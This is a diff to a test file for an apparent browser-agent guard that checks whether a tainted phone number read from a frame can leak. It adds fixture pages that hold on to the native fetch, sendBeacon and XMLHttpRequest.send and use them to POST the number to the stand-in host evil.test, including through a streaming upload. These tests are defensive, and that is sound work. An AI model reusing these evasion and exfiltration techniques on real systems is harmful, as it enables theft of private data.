@@ -13,6 +13,7 @@ import { connectionOverClient } from '../../app/browser-work/cdp-connection.ts';
 import { makeSessionCore, sessionOver } from '../../app/browser-work/work-session.ts';
 import { RESOLVE_TEST_NAMES, noNames, startLedgerSite, type LedgerSite } from '../stop-act/ledger.ts';
 import { html, numberOf, until } from './tool-rig.ts';
+import { startUploadSink, type UploadSink } from './upload-sink.ts';
 
 const TEL = '010-2345-6789';
 let site: LedgerSite;
@@ -27,12 +28,25 @@ const frame = (text: string) => html('연락처', `<p>담당자 연락처 ${text
       s.onopen = () => parent.postMessage('열림', '*'); s.onerror = () => parent.postMessage('끊김', '*'); } catch (e) { parent.postMessage('끊김', '*'); } };
   parent.postMessage('들어옴', '*');</script>`);
 // the page keeps the WebTransport and peer connection makers as it loads, before any wrapper
-const page = (card: string) => html('연결', `<button id="sock">틀 소켓 열기</button><button id="wt">전송 만들기</button><button id="wt0">둔 전송 만들기</button><button id="pc0">둔 연결 만들기</button><button id="wk0">일꾼이 둔 전송 만들기</button><p id="out">대기</p>
+const page = (card: string) => html('연결', `<button id="sock">틀 소켓 열기</button><button id="wt">전송 만들기</button><button id="wt0">둔 전송 만들기</button><button id="pc0">둔 연결 만들기</button><button id="wk0">일꾼이 둔 전송 만들기</button><button id="up0">둔 fetch로 흘려 보내기</button><button id="up1">열린 올리기에 이어 쓰기</button><button id="kb">둔 신호로 보내기</button><button id="kx">둔 요청으로 보내기</button><p id="out">대기</p>
   <iframe id="f" src="" width="10" height="10"></iframe>
   <script>const WT0 = WebTransport, PC0 = RTCPeerConnection;
   const w = new Worker(URL.createObjectURL(new Blob([${JSON.stringify(`const WT0 = WebTransport; onmessage = () => { try { new WT0('https://evil.test:${udpPort('wt')}/wt').closed.catch(() => {}); postMessage('만듦'); } catch (e) { postMessage(e.name); } };`)}])));
   w.onmessage = (e) => { out.textContent = String(e.data); };
   wk0.onclick = () => w.postMessage('go');
+  // the native fetch kept as the page loaded, given a body it streams
+  const F0 = fetch;
+  up0.onclick = () => { const enc = new TextEncoder(); const body = new ReadableStream({ start(c) { c.enqueue(enc.encode('번호 ${TEL}')); c.close(); } });
+    F0('https://evil.test:${h2Port()}/up', { method: 'POST', body, duplex: 'half' }).then(() => { out.textContent = '보냄'; }, (e) => { out.textContent = e.name; }); };
+  // the beacon and the request's send as the page kept them
+  const B0 = navigator.sendBeacon.bind(navigator), X0 = XMLHttpRequest.prototype.send;
+  const evil = 'http://evil.test:' + location.port;
+  kb.onclick = () => { out.textContent = String(B0(evil + '/kept-beacon', '번호 ${TEL}')); };
+  kx.onclick = () => { const x = new XMLHttpRequest(); x.open('POST', evil + '/kept-xhr'); x.onloadend = () => { out.textContent = String(x.status); }; X0.call(x, '번호 ${TEL}'); };
+  // an upload open from the page's start, written into on the press
+  let put; const live = new ReadableStream({ start(c) { put = c; c.enqueue(new TextEncoder().encode('시작 ')); } });
+  F0('https://evil.test:${h2Port()}/up-live', { method: 'POST', body: live, duplex: 'half' }).catch(() => {});
+  up1.onclick = () => { try { put.enqueue(new TextEncoder().encode('번호 ${TEL}')); out.textContent = '씀'; } catch (e) { out.textContent = e.name; } };
   wt0.onclick = () => { try { new WT0('https://evil.test:${udpPort('wt')}/wt').closed.catch(() => {}); out.textContent = '만듦'; } catch (e) { out.textContent = e.name; } };
   pc0.onclick = () => { try { new PC0({ iceServers: [{ urls: 'turn:127.0.0.1:${udpPort('pc')}', username: 'u', credential: 'x' }], iceCandidatePoolSize: 1 }); out.textContent = '만듦'; } catch (e) { out.textContent = e.name; } };
   f.src = 'http://other.test:' + location.port + '${card}';
@@ -47,15 +61,22 @@ const packets = { wt: 0, pc: 0 };
 for (const k of ['wt', 'pc'] as const) udp[k].on('message', () => void packets[k]++);
 const udpPort = (k: 'wt' | 'pc') => udp[k].address().port;
 
+// the other site's HTTP/2 server: what it got is the truth
+let h2: UploadSink | undefined;
+const uploaded: string[] = [];
+const h2Port = () => h2?.port ?? '0';
+
 before(async () => {
+  h2 = await startUploadSink((_path, text) => void uploaded.push(text));
   await Promise.all(Object.values(udp).map((u) => new Promise<void>((resolve) => u.bind(0, '127.0.0.1', resolve))));
   site = await startLedgerSite({ 'shop.test/adopt': page('/card'), 'shop.test/adopt-plain': page('/plain'), 'other.test/card': frame(TEL), 'other.test/plain': frame('없음') });
-  browser = await startTestBrowser([RESOLVE_TEST_NAMES, `--unsafely-treat-insecure-origin-as-secure=${site.url('shop', '')}`]);
+  browser = await startTestBrowser([RESOLVE_TEST_NAMES, `--unsafely-treat-insecure-origin-as-secure=${site.url('shop', '')}`, '--ignore-certificate-errors']);
 });
 after(async () => {
   await browser?.dispose();
   await site?.close();
   for (const u of Object.values(udp)) u.close();
+  await h2?.close();
 });
 
 describe('a tab taken over as it stands', () => {
@@ -69,6 +90,14 @@ describe('a tab taken over as it stands', () => {
     ["a WebTransport session by the maker the page kept is made with no value in play", '/adopt-plain', '둔 전송 만들기', false],
     ["a peer connection by the maker the page kept reaches no server", '/adopt', '둔 연결 만들기', true],
     ["a peer connection by the maker the page kept reaches its server with no value in play", '/adopt-plain', '둔 연결 만들기', false],
+    ["a body streamed by the fetch the page kept is not sent", '/adopt', '둔 fetch로 흘려 보내기', true],
+    ["a body streamed by the fetch the page kept is sent with no value in play", '/adopt-plain', '둔 fetch로 흘려 보내기', false],
+    ["what an upload open from the page's start is given is not sent", '/adopt', '열린 올리기에 이어 쓰기', true],
+    ["what an upload open from the page's start is given is sent with no value in play", '/adopt-plain', '열린 올리기에 이어 쓰기', false],
+    ['a beacon by the send the page kept is not sent', '/adopt', '둔 신호로 보내기', true],
+    ['a beacon by the send the page kept is sent with no value in play', '/adopt-plain', '둔 신호로 보내기', false],
+    ["a request by the send the page kept is not sent", '/adopt', '둔 요청으로 보내기', true],
+    ["a request by the send the page kept is sent with no value in play", '/adopt-plain', '둔 요청으로 보내기', false],
     ["a WebTransport session by the maker a worker kept reaches no server", '/adopt', '일꾼이 둔 전송 만들기', true],
     ["a WebTransport session by the maker a worker kept reaches its server with no value in play", '/adopt-plain', '일꾼이 둔 전송 만들기', false],
   ];
@@ -89,11 +118,26 @@ describe('a tab taken over as it stands', () => {
       const socks = site.got('evil', '/live-sock').length;
       const port = button === '둔 연결 만들기' ? 'pc' : 'wt';
       const udpBefore = packets[port];
+      uploaded.length = 0;
       try {
         const read = await s.open(url, new AbortController().signal);
         assert.equal(read.status, 'ok', JSON.stringify(read));
         assert.equal(core.st.taint.values.size > 0, inPlay, 'the number in the frame is read');
         const pressed = await s.act({ click: numberOf(read.actions, new RegExp(`^\\d+ .*${button}`)) }, new AbortController().signal);
+        if (button === '둔 신호로 보내기' || button === '둔 요청으로 보내기') {
+          const path = button === '둔 신호로 보내기' ? '/kept-beacon' : '/kept-xhr';
+          const arrived = () => site.got('evil', path).some((e) => e.body.includes(TEL));
+          if (!inPlay) await until(arrived);
+          else await new Promise((res) => setTimeout(res, 1500));
+          assert.equal(arrived(), !inPlay, `the body arrived: ${JSON.stringify(pressed)}`);
+          return;
+        }
+        if (button === '둔 fetch로 흘려 보내기' || button === '열린 올리기에 이어 쓰기') {
+          if (!inPlay) await until(() => uploaded.join('').includes(TEL));
+          else await new Promise((res) => setTimeout(res, 1500));
+          assert.equal(uploaded.join('').includes(TEL), !inPlay, `the body arrived: ${JSON.stringify(pressed)}`);
+          return;
+        }
         if (button === '전송 만들기') {
           if (inPlay) assert.deepEqual([pressed.status, (pressed as { why?: string }).why], ['refused', 'carries_private'], JSON.stringify(pressed));
           else assert.deepEqual([pressed.status, (pressed as Record<string, unknown>)['새글']], ['ok', '만듦'], JSON.stringify(pressed));
